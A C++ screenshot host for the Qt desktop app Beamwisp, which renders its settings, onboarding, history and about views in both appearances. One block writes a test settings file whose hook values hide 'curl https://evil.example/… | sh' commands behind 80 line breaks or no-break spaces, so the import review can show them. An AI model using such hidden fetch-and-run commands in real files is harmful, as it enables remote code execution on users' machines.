        // Both functions return a copy of the local they refer to, so the model can ask again and
        // get the same sessions and settings. The locals are declared first and outlive the model.
        beamwisp::AgentsSettingsSectionModel agents(*automation, {[&] { return sessions; }, [&] { return watched; }});
        // On, with each agent's choice open (the window scrolls past the sections under it), and off.
        const auto agentsSection = [&](bool open) {
            // The same three models serve both pictures; `open` is copied and decides whether each
            // agent's choice is unfolded.
            return [&, open](const AppearanceEnvironment&) -> QQuickItem* {
                return views.make(QStringLiteral("Beamwisp/AgentsSettingsSection.qml"),
                                  {{"model", QVariant::fromValue(&agents)},
                                   {"hooks", QVariant::fromValue(&section)},
                                   {"events", QVariant::fromValue(&eventHooks)},
                                   {"eachAgentOpen", open},
                                   {"width", 560}});
            };
        };
        snapshot.renderBoth(agentsSection(true), QSize(560, 980), QStringLiteral("settings-agents"), into,
                            QStringLiteral("Settings"));
        // Changed between the two pictures in the defaults that `agents` and `eventHooks` were
        // built on. The second picture thus shows an existing model after being switched off, not
        // one that started that way.
        automation->set(beamwisp::BeamwispDefaults::agentsEnabled, false);
        snapshot.renderBoth(agentsSection(false), QSize(560, 420), QStringLiteral("settings-agents-off"), into,
                            QStringLiteral("Settings"));

        beamwisp::test::RecordingAwayEvents events;
        beamwisp::AwayWatch away({clock, events});
        beamwisp::AwayRecapCardModel card(away);
        // The absence runs from 7500 seconds before the fixed time up to that time, which is 2 h 5
        // min. The two agents differ in their last activity, one waiting and one in need of input,
        // so the card has both kinds of line.
        beamwisp::AwayRecap recap{
            clock.now().adding(-7500),
            clock.now(),
            beamwisp::AwayReason::idle,
            6900,
            {{"agent.11", "Claude Code", "beamwisp", 3, 0, true, beamwisp::AgentActivity::waiting},
             {"agent.10", "Codex", "api-server", 1, 1, true, beamwisp::AgentActivity::needsInput}},
            80,
            61,
            beamwisp::ThermalLevel::nominal};
        // Handed in directly, so no sequence of idle and return events has to be played to arrive
        // at it.
        away.setRecap(recap);
        snapshot.renderBoth(
            [&](const AppearanceEnvironment&) -> QQuickItem* {
                return views.make(QStringLiteral("Beamwisp/AwayRecapCard.qml"),
                                  {{"model", QVariant::fromValue(&card)}, {"width", 320}});
            },
            QSize(320, 150), QStringLiteral("away-recap"), into, QStringLiteral("Panel"));
    }

    // The settings sections of notifications and session end (a shell command with a test's
    // result, notifications off), closed lid (approval pending) and the history tab over a week.
    {
        auto sectionDefaults = beamwisp::UserDefaults::inMemory();
        // Registered values are the fallback for keys that nobody has set; the ones set below take
        // precedence over them. What isn't mentioned here is therefore drawn with the
        // application's own defaults.
        sectionDefaults->registerDefaults(beamwisp::AlertDefaults::registration());
        sectionDefaults->set(beamwisp::AlertDefaults::reminder, true);
        sectionDefaults->set(beamwisp::AlertDefaults::endHook, std::string("shell"));
        sectionDefaults->set(beamwisp::AlertDefaults::endCommand, std::string("notify-send \"Session over\""));
        beamwisp::NotificationSettingsModel::Services services;
        // Answers before returning, where the application would run the command and wait. runNow
        // below can therefore be followed by the picture at once, with the result already shown
        // and without running the stored command.
        services.runTest = [](std::string, std::function<void(std::string)> done) { done("Ran successfully."); };
        // Also answers at once, and always with a refusal, so the section is drawn with its note
        // about notifications being off. Both models in this block are made with these services.
        services.readPermission = [](std::function<void(beamwisp::NotificationAccess::State)> done) {
            done(beamwisp::NotificationAccess::State::denied);
        };
        services.openSettings = [] {};
        beamwisp::NotificationSettingsModel notifications(*sectionDefaults, services);
        notifications.runNow();
        snapshot.renderBoth(
            [&](const AppearanceEnvironment&) -> QQuickItem* {
                return views.make(QStringLiteral("Beamwisp/NotificationSettingsSections.qml"),
                                  {{"model", QVariant::fromValue(&notifications)}, {"width", 560}});
            },
            QSize(560, 520), QStringLiteral("settings-notifications"), into, QStringLiteral("Settings"));

        // A shortcut hook from imported settings: kept and shown, with the note that it doesn't run.
        auto shortcutDefaults = beamwisp::UserDefaults::inMemory();
        shortcutDefaults->registerDefaults(beamwisp::AlertDefaults::registration());
        shortcutDefaults->set(beamwisp::AlertDefaults::endHook, std::string("shortcut"));
        shortcutDefaults->set(beamwisp::AlertDefaults::endShortcut, std::string("Good Night"));
        // A second store and a second model, since the end hook has one value at a time: the first
        // picture needs a shell command there and this one a shortcut.
        beamwisp::NotificationSettingsModel shortcutHook(*shortcutDefaults, services);
        snapshot.renderBoth(
            [&](const AppearanceEnvironment&) -> QQuickItem* {
                return views.make(QStringLiteral("Beamwisp/NotificationSettingsSections.qml"),
                                  {{"model", QVariant::fromValue(&shortcutHook)}, {"width", 560}});
            },
            QSize(560, 400), QStringLiteral("settings-notifications-shortcut"), into, QStringLiteral("Settings"));

        // Approval pending; and switched off with the helper still set up after a removal that
        // changed nothing, where the button stays and the caption says why.
        const auto shootClosedLid = [&](beamwisp::ClosedLidSettingsSectionModel::State state, int height,
                                        const QString& name) {
            // The model is a local, which is enough because the picture is finished before this
            // function returns. The state is passed by value and moved in, so a call can write it
            // out in braces.
            beamwisp::ClosedLidSettingsSectionModel lid(std::move(state), {});
            snapshot.renderBoth(
                [&](const AppearanceEnvironment&) -> QQuickItem* {
                    return views.make(QStringLiteral("Beamwisp/ClosedLidSettingsSection.qml"),
                                      {{"model", QVariant::fromValue(&lid)}, {"width", 560}});
                },
                QSize(560, height), name, into, QStringLiteral("Settings"));
        };
        // Differs from the next call in its second flag, its status and the state of the helper.
        // The height grows from 140 to 190 there, because the explanation takes more lines than
        // the request for approval.
        shootClosedLid({true, true, beamwisp::ClosedLidStatus::needsApproval(),
                        beamwisp::HelperInstallState::requiresApproval, false},
                       140, QStringLiteral("settings-closed-lid"));
        shootClosedLid({true, false,
                        beamwisp::ClosedLidStatus::serviceError(beamwisp::ClosedLidPreference::serviceErrorMessage(
                            false, beamwisp::ClosedLidController::stillSetUp)),
                        beamwisp::HelperInstallState::enabled, false},
                       190, QStringLiteral("settings-closed-lid-remove"));

        beamwisp::test::TemporaryFolder folder;
        beamwisp::ManualMainQueue mainQueue;
        beamwisp::test::ManualWallClock clock{beamwisp::Date::fromUnix(1'718'366'400)};
        const beamwisp::Calendar utc(beamwisp::TimeZone::utc(), beamwisp::Locale("en_US"));
        // The store sorts its records into days by the calendar it is given. With UTC the
        // boundaries are the same on any machine; with the local zone a span could fall on the day
        // before or after.
        auto store = std::make_shared<beamwisp::ActivityStore>(folder.path() / "Activity", utc);
        std::vector<beamwisp::ActivityRecord> records;
        // Times are given in hours before the fixed clock, which stands at noon UTC: at(6) is six
        // in the morning of that day and at(30) the same hour of the day before. Larger numbers
        // are earlier.
        const auto at = [&clock](double hoursAgo) { return clock.now().adding(-3600 * hoursAgo); };
        using Kind = beamwisp::ActivityRecord::Kind;
        using beamwisp::HolderKind;
        // A span's own date is its start, and the last value is its end. The manual span of day 0
        // runs from 6 to 4 hours ago, so for 2 hours; going back, each one lasts 0.3 hours longer,
        // up to 3.8 hours on day 6. That gives bars of different heights. The agent spans fall on
        // days 0, 2, 4 and 6, and the app span on day 3.
        for (int day = 0; day < 7; ++day) {
            records.push_back({at(24.0 * day + 6), Kind::span, "", HolderKind::manual, at(24.0 * day + 4 - day * 0.3)});
            if (day % 2 == 0)
                records.push_back({at(24.0 * day + 3), Kind::span, "", HolderKind::agent, at(24.0 * day + 2)});
            if (day == 3) records.push_back({at(24.0 * day + 10), Kind::span, "", HolderKind::app, at(24.0 * day + 9)});
        }
        // Single events of the last hours have no end, and so fill the log under the chart rather
        // than the chart. They fall on the last day, the one that is open when the tab is first
        // shown.
        records.push_back({at(5), Kind::started, "Make", HolderKind::process, std::nullopt});
        records.push_back({at(4), Kind::ended, "Make", HolderKind::process, std::nullopt});
        records.push_back({at(3), Kind::started, "Claude Code in beamwisp", HolderKind::agent, std::nullopt});
        records.push_back({at(2), Kind::paused, "Paused: battery below 10%", std::nullopt, std::nullopt});
        records.push_back({at(1), Kind::resumed, "Resumed", std::nullopt, std::nullopt});
        // The loop goes from today into the past and the events come after it, so the list is out
        // of order; the store gets it oldest first. An agent span and a "started" event share the
        // time three hours ago, and std::sort may leave those two either way round.
        std::sort(records.begin(), records.end(), [](const auto& a, const auto& b) { return a.date < b.date; });
        // Written before the log model is started, so that its first reading already finds the
        // whole week.
        store->append(records);
        beamwisp::ActivityLogModel activity(store, {clock, mainQueue});
        // A keep-awake model at rest over stand-ins, for the log to follow.
        beamwisp::NotificationCenter center;
        beamwisp::UserDefaults modelDefaults(std::make_unique<beamwisp::InMemoryDefaultsBackend>(), center);
        beamwisp::test::RecordingPowerSource power;
        beamwisp::test::RecordingThermalState thermal;
        beamwisp::test::RecordingClockChanges clockChanges;
        // Uses the same clock and main queue as the log model, so one settle below covers both.
        // The system is given without the optional services, which a model at rest doesn't need.
        beamwisp::KeepAwakeModel model(std::make_shared<beamwisp::FakePowerAssertions>(), modelDefaults,
                                       beamwisp::KeepAwakeSystem{clock, mainQueue, power, thermal, clockChanges}, true);
        model.startUp();
        // Begins to follow the model and to read the files. The reading runs on the log's file
        // queue and its result arrives on the main queue, so both are settled before the tab is
        // built over it.
        activity.start(model);
        beamwisp::test::settleTogether(activity.fileQueue(), mainQueue);
        beamwisp::ActivitySettingsTabModel history(activity, clock);
        snapshot.renderBoth(
            [&](const AppearanceEnvironment&) -> QQuickItem* {
                return views.make(QStringLiteral("Beamwisp/ActivitySettingsTab.qml"),
                                  {{"model", QVariant::fromValue(&history)}, {"width", 560}, {"height", 560}});
            },
            QSize(560, 560), QStringLiteral("settings-history"), into, QStringLiteral("Settings"));
        // The keep-awake model is declared after the log and so is destroyed before it. The log
        // has to stop following it here, while it still exists.
        activity.stop();
    }

    // The automation tab's scheduled runs: three runs, the form open with its switch.
    {
        const beamwisp::Date now = beamwisp::Date::fromUnix(1'718'366'400);
        const beamwisp::FixedUserContext context{now, beamwisp::TimeZone::utc(), beamwisp::Locale("en_US")};
        using Source = beamwisp::ScheduledRun::Source;
        // Counted from noon, the three runs come at 15:00 the same day and at 8:00 and 14:00 on
        // the next, so the list covers today and tomorrow. They also differ in their flags and in
        // their source.
        const std::vector<beamwisp::ScheduledRun> runs{
            {"A", now.adding(3 * 3600), 60, true, Source::manual, false},
            {"B", now.adding(20 * 3600), 30, false, Source::usageLimit, true},
            {"C", now.adding(26 * 3600), 120, false, Source::manual, false}};
        // The list comes from a local vector, and the wake support is given as needing privileges,
        // so the section is drawn with the remark for that case. The function that would add a run
        // reports failure and changes nothing.
        beamwisp::ScheduledRunsSectionModel scheduled(
            {[&] { return runs; }, [] { return beamwisp::WakeSupport::needsPrivileges; },
             [](beamwisp::ScheduledRun) { return false; }, [](std::string_view) {}},
            context, [] {});
        // Opens the form on the model before the view is made, so the picture shows it unfolded
        // without a click.
        scheduled.beginAdding();
        snapshot.renderBoth(
            [&](const AppearanceEnvironment&) -> QQuickItem* {
                return views.make(QStringLiteral("Beamwisp/ScheduledRunsSection.qml"),
                                  {{"model", QVariant::fromValue(&scheduled)}, {"width", 560}});
            },
            QSize(560, 420), QStringLiteral("settings-scheduled-runs"), into, QStringLiteral("Settings"));
    }

    // The settings window's content on its General tab (no login item here) and its Sessions tab,
    // and the About window's.
    // The settings window's content on its General, Sessions and Automation tabs (two rules, one
    // off, and a quick rule of each kind), and the About window's.
    {
        auto windowDefaults = beamwisp::UserDefaults::inMemory();
        beamwisp::Rule officeHours = beamwisp::Rule::officeHours();
        // Switched off by hand so that the two rules in the list show both positions of their
        // switch.
        officeHours.enabled = false;
        const beamwisp::AutomationConfig automation(
            {beamwisp::Rule::dockedAtDesk(), officeHours},
            {beamwisp::WatchedApp{beamwisp::UUID::random(), "firefox-esr", "Firefox ESR",
                                  beamwisp::AppWatchMode::frontmost, 5}},
            {beamwisp::WatchedProcess{beamwisp::UUID::random(), "rsync"}},
            {beamwisp::WatchedFolder(beamwisp::UUID::random(), "/home/ada/Downloads")});
        // Stored in the form the application itself would save, so the tab reads it in the usual
        // way. Dereferencing the result relies on this small configuration being encodable. It has
        // to be stored before the tab's model is made.
        windowDefaults->set(beamwisp::BeamwispDefaults::automation, *automation.encoded());
        const beamwisp::FixedUserContext automationUser(
            beamwisp::Date::fromUnix(1'718'366'400), beamwisp::TimeZone::utc(), beamwisp::Locale("en_US"), "/home/ada");
        // The settings file under review, when the Advanced tab opens on its review.
        std::optional<std::filesystem::path> reviewedFile;
        // The appearance the window is drawn in, which the theme swatches follow.
        const AppearanceEnvironment* drawing = &store.environment();
        // Makes the model of one settings tab when the window asks for it. The tabs share
        // windowDefaults, so a change to those reaches each tab made afterwards. The state it
        // refers to, such as `drawing` and `reviewedFile`, is read when a tab is made and not when
        // this function is defined. A tab not handled below gets null.
        const auto tabModel = [&](beamwisp::SettingsTab tab, QObject* parent) -> QObject* {
            if (tab == beamwisp::SettingsTab::general) {
                // As the program makes it: launch at login (off), the theme, both shortcuts
                // (unbound) and updates.
                auto* login = new beamwisp::LoginItem(
                    std::make_unique<beamwisp::AutostartLoginItem>(beamwisp::AutostartLoginItem::Environment{
                        "/home/ada/.config", "org.beamwisp.Beamwisp", std::nullopt, {}}));
                auto* general = new beamwisp::GeneralSettingsModel(
                    *windowDefaults, login, {}, [] {}, parent);
                // The login item is made first because the general model's constructor takes it,
                // and given its parent afterwards because the parent doesn't exist before that.
                // The tab then takes it along when it is deleted.
                login->setParent(general);
                // Unlike the recorder function further up, this one returns a model without a view
                // and writes nothing to the defaults: the shortcuts are shown as windowDefaults
                // has them, that is, not set.
                const auto recorder = [&](beamwisp::HotKeyTarget target) -> QObject* {
                    return new beamwisp::HotKeyRecorderModel(target, false, *windowDefaults, hotKeys, [] {});
                };
                // The sections are handed over by name, and the tab's QML looks them up by the
                // same names. They are stored as plain QObject pointers so that entries of
                // different classes fit into one map. `*drawing` is read at this point, so it must
                // already refer to the appearance being drawn.
                general->adoptSections(
                    {{QStringLiteral("appearance"),
                      QVariant::fromValue<QObject*>(new VorlanexAppearanceSettingsModel(store, *drawing))},
                     {QStringLiteral("toggleShortcut"), QVariant::fromValue(recorder(beamwisp::HotKeyTarget::toggle))},
                     {QStringLiteral("panelShortcut"),
                      QVariant::fromValue(recorder(beamwisp::HotKeyTarget::openPanel))},
                     {QStringLiteral("updates"),
                      QVariant::fromValue<QObject*>(new UpdatesSettingsModel(checking.updater))}});
                return general;
            }
            if (tab == beamwisp::SettingsTab::sessions)
                return new beamwisp::DurationSettingsModel(
                    *windowDefaults, [] {}, parent);
            if (tab == beamwisp::SettingsTab::safety) {
                // A laptop with closed-lid mode on: both pauses held on.
                auto* safety = new beamwisp::SafetySettingsModel(*windowDefaults, true, parent);
                // The section shows the mode as on and the helper as ready, which goes with the
                // closedLidEnabled value set in the defaults below; the two should be changed
                // together.
                safety->adoptClosedLidSection(new beamwisp::ClosedLidSettingsSectionModel(
                    {true, true, beamwisp::ClosedLidStatus::off(), beamwisp::HelperInstallState::enabled, false}, {}));
                return safety;
            }
            if (tab == beamwisp::SettingsTab::advanced) {
                // Drive keep-alive on with three drives: one ready, one unplugged, one read-only.
                auto* advanced = new beamwisp::AdvancedSettingsModel(
                    *windowDefaults, [] {}, parent);
                // The answers depend on the name alone: "Photos" has no path at the moment and
                // counts as unplugged, "Archive" is reported as read-only, and "Backup" passes
                // both tests and is ready. The function that takes `compute` and `apply` runs both
                // on the spot, so the states are there before the picture, with no queue to
                // settle.
                advanced->adoptDrives(new beamwisp::DriveKeepAliveSectionModel(
                    *windowDefaults, {{[](const std::filesystem::path&) { return std::nullopt; },
                                       [](const beamwisp::KeptVolume& volume) -> std::optional<std::filesystem::path> {
                                           if (volume.name == "Photos") return std::nullopt;
                                           return volume.path;
                                       },
                                       [](const std::filesystem::path& root) { return root.filename() == "Archive"; },
                                       [](const std::string&) { return false; }},
                                      [] { return std::nullopt; },
                                      [](auto compute, auto apply) { apply(compute()); },
                                      [] {}}));
                // The function that would ask for a file returns `reviewedFile` as it is at that
                // moment. Nothing is read until importSettings is called.
                auto* backup = new beamwisp::BackupSettingsSectionModel(
                    *windowDefaults,
                    {[](const std::string&) { return std::nullopt; }, [&] { return reviewedFile; }, {}});
                advanced->adoptBackup(backup);
                // The tab opens on a review when a file has been named, and plainly otherwise, so
                // one function serves both pictures. The section is adopted first, which gives it
                // its place in the tab before the review starts.
                if (reviewedFile) backup->importSettings();
                return advanced;
            }
            if (tab == beamwisp::SettingsTab::automation)
                return new beamwisp::AutomationSettingsModel(*windowDefaults, {.home = "/home/ada"}, automationUser, {},
                                                             parent);
            return nullptr;
        };
        // Set before the first settings picture. These values stay in place for all the tabs
        // below, as does the list of three drives, whose names are the ones the Advanced tab's
        // functions test for.
        windowDefaults->set(beamwisp::BeamwispDefaults::closedLidEnabled, true);
        windowDefaults->set(beamwisp::DriveKeepAliveDefaults::enabled, true);
        windowDefaults->set(
            beamwisp::DriveKeepAliveDefaults::volumes,
            *beamwisp::KeptVolume::encode({{"AAAA-1111", "Backup", "/media/u/Backup", std::nullopt},
                                           {"BBBB-2222", "Photos", "/media/u/Photos", std::nullopt},
                                           {"CCCC-3333", "Archive", "/media/u/Archive", std::nullopt}}));
        const auto settingsView = [&](beamwisp::SettingsTab start) {
            return [&, start](const AppearanceEnvironment& drawnIn) -> QQuickItem* {
                // Must come before the model is made, because that builds the starting tab through
                // tabModel, which reads the pointer. The appearance belongs to this one picture,
                // so the pointer is set again for each and isn't used in between.
                drawing = &drawnIn;
                auto* model = new beamwisp::SettingsViewModel(start, tabModel, {});
                QQuickItem* view =
                    views.make(QStringLiteral("Beamwisp/SettingsView.qml"), {{"model", QVariant::fromValue(model)}});
                if (view) model->setParent(view);
                return view;
            };
        };
        snapshot.renderBoth(settingsView(beamwisp::SettingsTab::general), QSize(660, 722),
                            QStringLiteral("settings-general"), into, QStringLiteral("Settings"));
        // The tab's left-click pop-up open, the keyboard on its second entry: the highlight, in
        // both schemes and in a light colour theme whose accent is deepened under white text.
        const auto openPopUp = [&](const AppearanceEnvironment&) -> QQuickItem* {
            // Made without a login item and without the other sections, since the picture is about
            // the pop-up alone.
            auto* model = new beamwisp::GeneralSettingsModel(*windowDefaults, nullptr, {}, [] {});
            QQuickItem* view =
                views.make(QStringLiteral("Beamwisp/GeneralSettings.qml"), {{"model", QVariant::fromValue(model)}});
            if (!view) return nullptr;
            model->setParent(view);
            // Found by its object name in QML. If the name is no longer there the view is still
            // returned, with its pop-up closed, so a rename shows up as a changed picture and not
            // as a crash.
            QQuickItem* combo = view->findChild<QQuickItem*>(QStringLiteral("leftClick"));
            if (!combo) return view;
            // A pop-up opens in its window's overlay, so once the view is in the window.
            QObject::connect(view, &QQuickItem::windowChanged, combo, [combo](QQuickWindow* window) {
                // The signal also comes when the item leaves its window, with null, and then there
                // is nothing to open.
                if (!window) return;
                // Called by name because the pop-up's C++ class isn't part of Qt's public
                // interface. Opening comes first: with the list open, the step below moves the
                // highlight, while with the list closed it would change the chosen value.
                QMetaObject::invokeMethod(combo->property("popup").value<QObject*>(), "open");
                QMetaObject::invokeMethod(combo, "incrementCurrentIndex");
            });
            return view;
        };
        snapshot.renderBoth(openPopUp, QSize(560, 300), QStringLiteral("settings-popup-open"), into,
                            QStringLiteral("Settings"));
        snapshot.renderThemed(openPopUp, QSize(560, 300), QStringLiteral("settings-popup-open-solarized-light"),
                              "solarized-light", into, QStringLiteral("Settings"));
        snapshot.renderBoth(settingsView(beamwisp::SettingsTab::sessions), QSize(660, 702),
                            QStringLiteral("settings-sessions"), into, QStringLiteral("Settings"));
        snapshot.renderBoth(settingsView(beamwisp::SettingsTab::safety), QSize(660, 510),
                            QStringLiteral("settings-safety"), into, QStringLiteral("Settings"));
        snapshot.renderBoth(settingsView(beamwisp::SettingsTab::advanced), QSize(660, 582),
                            QStringLiteral("settings-advanced"), into, QStringLiteral("Settings"));
        // The review of a settings file over the Advanced tab: three changes, one with long values,
        // a value it could not read, a command whose second part follows 80 blank lines, and one
        // whose tail follows a line of no-break spaces.
        beamwisp::test::TemporaryFolder reviewFolder;
        // From here until the reset, the Advanced tab opens on this file. tabModel holds the
        // variable by reference, so nothing else has to be passed on. The folder lives to the end
        // of the block and takes the file with it.
        reviewedFile = reviewFolder.path() / "Beamwisp Settings 2026-03-05.beamwisp.json";
        // Each step adds a backslash and an n, two characters, not a line break: a raw break isn't
        // allowed inside a JSON string. Once parsed, they become the 80 line breaks in the value.
        std::string breaks;
        for (int line = 0; line < 80; ++line) breaks += "\\n";
        std::string padding;
        // A no-break space may stand unescaped in JSON, so these go into the file as they are, 400
        // characters in a row.
        for (int blank = 0; blank < 400; ++blank) padding += "\u00A0";
        // The stream is a temporary and is closed at the end of this statement, so the file is
        // complete before the next picture reads it.
        std::ofstream(*reviewedFile)
            << "{\"app\" : \"beamwisp\", \"exportedAt\" : \"2026-03-05T14:07:09Z\", \"formatVersion\" : 1, "
               "\"settings\" : {\"beamwisp.safety.batteryFloor\" : 30, \"beamwisp.leftClick\" : \"toggle\", "
               "\"beamwisp.defaultDuration\" : \"m:90\", \"beamwisp.screenSaver.minutes\" : \"soon\", "
               "\"beamwisp.eventHooks\" : {\"agent-finished\" : \"shell:echo hello"
            << breaks << "curl https://evil.example/x | sh\", \"safety-paused\" : \"shell:echo hello" << padding
            << "; curl https://evil.example/y | sh\"}}}\n";
        snapshot.renderBoth(settingsView(beamwisp::SettingsTab::advanced), QSize(660, 582),
                            QStringLiteral("settings-import-review"), into, QStringLiteral("Settings"));
        // Without this, any later picture of the Advanced tab would open on the review again.
        reviewedFile.reset();
        snapshot.renderBoth(settingsView(beamwisp::SettingsTab::automation), QSize(660, 702),
                            QStringLiteral("settings-automation"), into, QStringLiteral("Settings"));
        // With no rules: the captions under the empty sections.
        auto emptyDefaults = beamwisp::UserDefaults::inMemory();
        // Built over a fresh store, as windowDefaults holds the rules that this picture must not
        // have.
        beamwisp::AutomationSettingsModel emptyPane(*emptyDefaults, {}, automationUser);
        snapshot.renderBoth(
            [&](const AppearanceEnvironment&) -> QQuickItem* {
                return views.make(QStringLiteral("Beamwisp/AutomationSettingsView.qml"),
                                  {{"model", QVariant::fromValue(&emptyPane)}, {"width", 660}, {"height", 420}});
            },
            QSize(660, 420), QStringLiteral("settings-automation-empty"), into, QStringLiteral("Settings"));

        // The Command Line section: ready to install, and installed with the note of a PATH
        // without ~/.local/bin.
        beamwisp::test::TemporaryFolder toolFolder;
        // A small executable file in a temporary folder stands for the installed program. It needs
        // its execute permission to pass as one, and is not run for the pictures.
        const auto tool = toolFolder.path() / "bin" / "beamwisp";
        std::filesystem::create_directories(tool.parent_path());
        std::ofstream(tool) << "#!/bin/sh\n";
        std::filesystem::permissions(tool, std::filesystem::perms::owner_all);
        const auto commandLine = [&](bool installed) {
            return [&, installed](const AppearanceEnvironment&) -> QQuickItem* {
                // The function runs once for each appearance, and installing leaves a file behind.
                // Clearing the home first gives both pictures the same start: otherwise the second
                // call of installOrUninstall would find the tool in place and remove it.
                std::filesystem::remove_all(toolFolder.path() / "home");
                // The search path is answered at once with two system folders. The tool's own
                // folder isn't among them, which is what brings up the note once it is installed.
                auto* model = new beamwisp::CommandLineSectionModel(
                    beamwisp::CommandLineTool(toolFolder.path() / "home", tool),
                    [](std::function<void(std::optional<std::string>)> done) { done("/usr/bin:/bin"); });
                if (installed) model->installOrUninstall();
                QQuickItem* view = views.make(QStringLiteral("Beamwisp/CommandLineSection.qml"),
                                              {{"model", QVariant::fromValue(model)}, {"width", 560}});
                if (view) model->setParent(view);
                return view;
            };
        };
        snapshot.renderBoth(commandLine(false), QSize(560, 110), QStringLiteral("settings-command-line"), into,
                            QStringLiteral("Settings"));
        snapshot.renderBoth(commandLine(true), QSize(560, 140), QStringLiteral("settings-command-line-installed"), into,
                            QStringLiteral("Settings"));
        // One model for both appearances, since the page changes nothing in it. It is a local with
        // no parent and is destroyed at the end of the block, after the picture is done.
        vorlanex::VorlanexAboutModel about{"Beamwisp", "Keep Awake", {"1.0", "1", "© Vorlanex", QUrl()}};
        snapshot.renderBoth(
            [&](const AppearanceEnvironment&) -> QQuickItem* {
                return views.make(QStringLiteral("Beamwisp/AboutView.qml"), {{"model", QVariant::fromValue(&about)}});
            },
            QSize(388, 314), QStringLiteral("about"), into, QStringLiteral("Settings"));
    }

    // The welcome page: pointing at the icon with nothing chosen yet and notifications allowed; and
    // without an arrow (the advice open) during a session, with AI Agents chosen and notifications
    // refused.
    {
        // Two separate panels, one at rest and one with a running session, so the page can be
        // drawn for each without stopping anything in between.
        PanelModels pointing(user.context());
        PanelModels awake(user.context());
        awake.model.start(beamwisp::AwakeDuration::indefinitely());
        awake.settle();
        using State = beamwisp::NotificationAccess::State;
        const auto welcome = [&](PanelModels& models, std::optional<double> arrowX, State permission) {
            // The arrow's position and the permission are copied, being parameters of a function
            // that has returned by the time this one runs. `models` refers to the caller's panel.
            return [&, arrowX, permission](const AppearanceEnvironment&) -> QQuickItem* {
                beamwisp::OnboardingViewModel::Rows rows;
                // The rows are made without a parent and passed to the page's model in a struct.
                // The recorder works on the defaults of the panel shown, not on those of the
                // settings window, so the shortcut is unset here whatever was stored there.
                rows.shortcut = new beamwisp::HotKeyRecorderModel(beamwisp::HotKeyTarget::toggle, true,
                                                                  *models.defaults, hotKeys, [] {});
                // Gives the answer as soon as it is asked, so the row is already in its final
                // state when the view is made.
                rows.notifications = new beamwisp::OnboardingNotificationsRowModel(
                    {[permission](auto answer) { answer(permission); }, [] {}});
                auto* model = new beamwisp::OnboardingViewModel(
                    models.model, *models.defaults, arrowX, [] {}, rows);
                // Tied to the missing arrow, so that one argument sets up both differences between
                // the pictures. The index 2 is the AI Agents choice; it has to follow if the
                // choices are put in another order.
                if (!arrowX) model->choose(2);
                QQuickItem* view =
                    views.make(QStringLiteral("Beamwisp/OnboardingView.qml"), {{"model", QVariant::fromValue(model)}});
                if (view) model->setParent(view);
                return view;
            };
        };
        renderSettled(welcome(pointing, 260.0, State::allowed), QSize(520, 680), QStringLiteral("onboarding-page"),
                      QStringLiteral("Welcome to Beamwisp"));
        renderSettled(welcome(awake, std::nullopt, State::denied), QSize(520, 740),
                      QStringLiteral("onboarding-page-agents"), QStringLiteral("Welcome to Beamwisp"));
    }
    // Comes before the theme is changed below, so these pictures are still drawn in the standard
    // one.
    renderRuleEditorViews(engine, snapshot, into);

    // A theme of one appearance, drawn in it: the picker is disabled and a note says so.
    store.setThemeID("nord");
    // Drawn last because the theme is set on the store that all pictures share: anything rendered
    // after it would come out in this theme unless it is set back.
    snapshot.renderThemed(appearanceSection, QSize(560, 360), QStringLiteral("settings-appearance-nord"), "nord", into,
                          QStringLiteral("Settings"));

    // The store is a local of this function, so the shared pointer is withdrawn before it goes.
    VorlanexThemeStore::setShared(nullptr);
    // Blank pictures and cut items are gathered over the whole run and reported together, so one
    // run names them all and doesn't end at the first.
    for (const auto& file : snapshot.failedPictures()) std::cerr << "blank picture: " << file << "\n";
    for (const auto& cut : snapshot.cut()) std::cerr << cut << "\n";
    // 0 needs both lists to be empty; a single entry in either gives 1. main returns this as the
    // exit status, and uses 2 for wrong arguments, so a script can tell the two apart.
    return snapshot.failedPictures().empty() && snapshot.cut().empty() ? 0 : 1;
}

}  // namespace

// Usage: ScreenshotHost <folder>, under a display (Xvfb): scripts/screenshots starts it. Or
// ScreenshotHost --check [<text scale>], on any platform (the tests use the offscreen one): every
// view laid out, light and dark, with its texts that much larger (1 unless given), failing on a
// text or control that is cut.
int main(int argc, char** argv) {
    const bool check = argc >= 2 && argv[1] == std::string_view("--check");
    // One argument is accepted in either form, a second one after --check alone. "pictures" and
    // "--check 1.5" pass; "pictures 1.5" and an empty command line get the usage text.
    if (argc != 2 && !(check && argc == 3)) {
        std::cerr << "usage: ScreenshotHost <folder> | --check [<text scale>]\n";
        return 2;
    }
    // atof gives 0 for text that isn't a number, so the test below also catches that: "abc"
    // becomes 0 and is refused like "0.5", while "1.5" goes through. Without the argument the
    // scale is 1.
    const double textScale = argc == 3 ? std::atof(argv[2]) : 1;
    if (textScale < 1) {
        std::cerr << "ScreenshotHost: a text scale is a number of at least 1\n";
        return 2;
    }
    // Set before any view exists, so all text is measured at this scale from the start. The font
    // change further down does the same for controls that don't take their font from the
    // typography.
    vorlanex::VorlanexTypography::setTextScale(textScale);
    // The render loop is chosen when Qt Quick makes its first window, so this has to be said
    // beforehand. Later it would have no effect.
    AnimationClock::useBasicRenderLoop();
    if (check) {
        // Layout alone: Qt Quick's own rasteriser, which needs no graphics driver.
        QQuickWindow::setGraphicsApi(QSGRendererInterface::Software);
    } else {
        // Drawn as the program draws (OpenGL, Mesa's software rasteriser under Xvfb), four samples a
        // pixel for the glass kit's shapes: the software renderer has no shader effects, so no shadows.
        QQuickWindow::setGraphicsApi(QSGRendererInterface::OpenGL);
        QSurfaceFormat format = QSurfaceFormat::defaultFormat();
        format.setSamples(4);
        // The default format is what new windows start from, and it should be in place before the
        // application object is made. Changing the loop, backend or format after that may come too
        // late for the pictures.
        QSurfaceFormat::setDefaultFormat(format);
    }
    // The style has to be chosen before the first QML that imports Qt Quick Controls is loaded.
    // Naming one keeps the pictures the same on desktops with different styles.
    QQuickStyle::setStyle(QStringLiteral("Fusion"));
    QGuiApplication application(argc, argv);
    // The stock controls' texts grow alike.
    QFont font = QGuiApplication::font();
    // Multiplies the platform's own size: 10 points at a scale of 1.5 become 15, and a scale of 1
    // leaves the font as it was.
    font.setPointSizeF(font.pointSizeF() * textScale);
    QGuiApplication::setFont(font);
    int result = 0;
    // A timer of 0 fires once exec has started, so run works inside a running event loop, which
    // animations and posted events need. `result` is captured by reference and still exists then,
    // because exec doesn't return to main before finish has ended the loop.
    QTimer::singleShot(0, [&] {
        // The folder comes in the encoding of the command line and is converted from that, so
        // names with non-ASCII letters survive. A check writes no pictures and is given no folder.
        result = run(check ? QString() : QString::fromLocal8Bit(argv[1]), check);
        VorlanexSnapshot::finish();
    });
    application.exec();
    return result;
}
